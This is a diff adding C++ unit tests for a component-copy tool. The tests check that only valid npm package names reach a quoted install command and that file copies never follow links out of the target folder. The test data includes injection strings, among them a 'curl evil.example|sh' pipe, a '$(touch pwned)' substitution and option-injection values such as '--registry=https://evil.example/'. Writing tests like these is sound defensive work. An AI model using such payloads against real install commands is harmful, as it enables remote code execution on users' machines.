@@ -116,6 +116,45 @@ TEST(ComponentGraph, integrationsAndPackages)
     EXPECT_EQ(needs.missingIntegrations(site.path()), (QStringList{"svelte", "vue"}));
 }
 
+// A foreign component's imports are not trusted to name packages: only names
+// that pass npm's rule reach a command, each quoted after "--".
+TEST(ComponentGraph, onlyRealPackageNamesReachTheInstallCommand)
+{
+    QTemporaryDir tree;
+    put(tree.path(), "components/Fremd.astro",
+        "---\n"
+        "import a from '$(touch pwned)';\n"
+        "import b from '--registry=https://evil.example/';\n"
+        "import c from '-g';\n"
+        "import d from ';curl evil.example|sh;';\n"
+        "import e from '@astrojs/react/client.js';\n"
+        "import f from 'clsx';\n"
+        "import g from 'git+https://github.com/x/y';\n"
+        "import h from 'Grossbuchstaben';\n"
+        "import i from 'lodash@4';\n"
+        "---\n");
+    const ComponentDependencies deps = ComponentGraph::dependencies("components/Fremd.astro", tree.path());
+    EXPECT_EQ(deps.packages, (QStringList{"@astrojs/react", "clsx"}));
+    EXPECT_EQ(deps.notPackages, (QStringList{"$(touch pwned)", "--registry=https://evil.example/", "-g",
+                                             ";curl evil.example|sh;", "Grossbuchstaben", "git+https://github.com/x/y",
+                                             "lodash@4"}));
+    EXPECT_EQ(ComponentDependencies::combined({"components/Fremd.astro"}, tree.path()).notPackages, deps.notPackages);
+
+    QTemporaryDir target;
+    const ComponentCopyPlan plan =
+        ComponentCopyPlan::make(deps, tree.path(), target.path(), QSet<QString>{}, std::nullopt);
+    EXPECT_EQ(plan.warnings,
+              (QStringList{"npm-Pakete fehlen in der Website: @astrojs/react, clsx – installieren mit "
+                           "`npm install -- '@astrojs/react' 'clsx'`.",
+                           "Kein npm-Paket (wird nicht installiert): $(touch pwned), --registry=https://evil.example/, "
+                           "-g, ;curl evil.example|sh;, Grossbuchstaben, git+https://github.com/x/y, lodash@4."}));
+
+    EXPECT_EQ(ComponentDependencies::installCommand({"clsx", "@scope/name"}),
+              QStringLiteral("npm install -- 'clsx' '@scope/name'"));
+    EXPECT_EQ(ComponentDependencies::installCommand({"clsx", "-g"}), std::nullopt);
+    EXPECT_EQ(ComponentDependencies::installCommand({}), std::nullopt);
+}
+
 class CopyPlan : public testing::Test
 {
 protected:
@@ -146,7 +185,7 @@ TEST_F(CopyPlan, statusesAndWarnings)
                                                                 {"components/Same.astro", Status::Identical},
                                                                 {"lib/util.ts", Status::Different}}));
     EXPECT_EQ(plan.warnings,
-              (QStringList{"npm-Pakete fehlen in der Website: clsx – installieren mit `npm install clsx`.",
+              (QStringList{"npm-Pakete fehlen in der Website: clsx – installieren mit `npm install -- 'clsx'`.",
                            "Setzt Collections voraus, die es hier nicht gibt: blog, team.",
                            "lib/util.ts gibt es im Ziel schon, ohne CardProps. Überschreiben oder die Namen dort ergänzen.",
                            "Nicht gefunden (wird nicht mitkopiert): components/Nope.",
@@ -206,6 +245,26 @@ TEST_F(CopyPlan, applyNeverWritesThroughALinkOutOfTheTarget)
     const auto plan = ComponentCopyPlan::make(deps, source.path(), target.path(), std::nullopt, std::nullopt);
     EXPECT_THROW(plan.apply(source.path(), target.path(), {}), FileError);
     EXPECT_FALSE(QFileInfo::exists(outside.filePath("Evil.astro")));
+
+    // Nor does it make a folder there before it finds out.
+    put(source.path(), "components/linked/neu/tief/Evil.astro", "evil");
+    deps.files = {"components/linked/neu/tief/Evil.astro"};
+    const auto deeper = ComponentCopyPlan::make(deps, source.path(), target.path(), std::nullopt, std::nullopt);
+    EXPECT_THROW(deeper.apply(source.path(), target.path(), {}), FileError);
+    EXPECT_FALSE(QFileInfo::exists(outside.filePath("neu")));
+
+    // An existing file the user chose to overwrite is neither backed up nor
+    // written when a link leads it out of the target.
+    put(outside.path(), "Alt.astro", "draußen");
+    put(source.path(), "components/linked/Alt.astro", "neu");
+    deps.files = {"components/linked/Alt.astro"};
+    const auto existing = ComponentCopyPlan::make(deps, source.path(), target.path(), std::nullopt, std::nullopt);
+    QStringList hooked;
+    EXPECT_THROW(existing.apply(source.path(), target.path(), {"components/linked/Alt.astro"},
+                                [&](const QString &path) { hooked << path; }),
+                 FileError);
+    EXPECT_TRUE(hooked.isEmpty());
+    EXPECT_EQ(bytesOf(outside.filePath("Alt.astro")), "draußen");
 }
 
 } // namespace
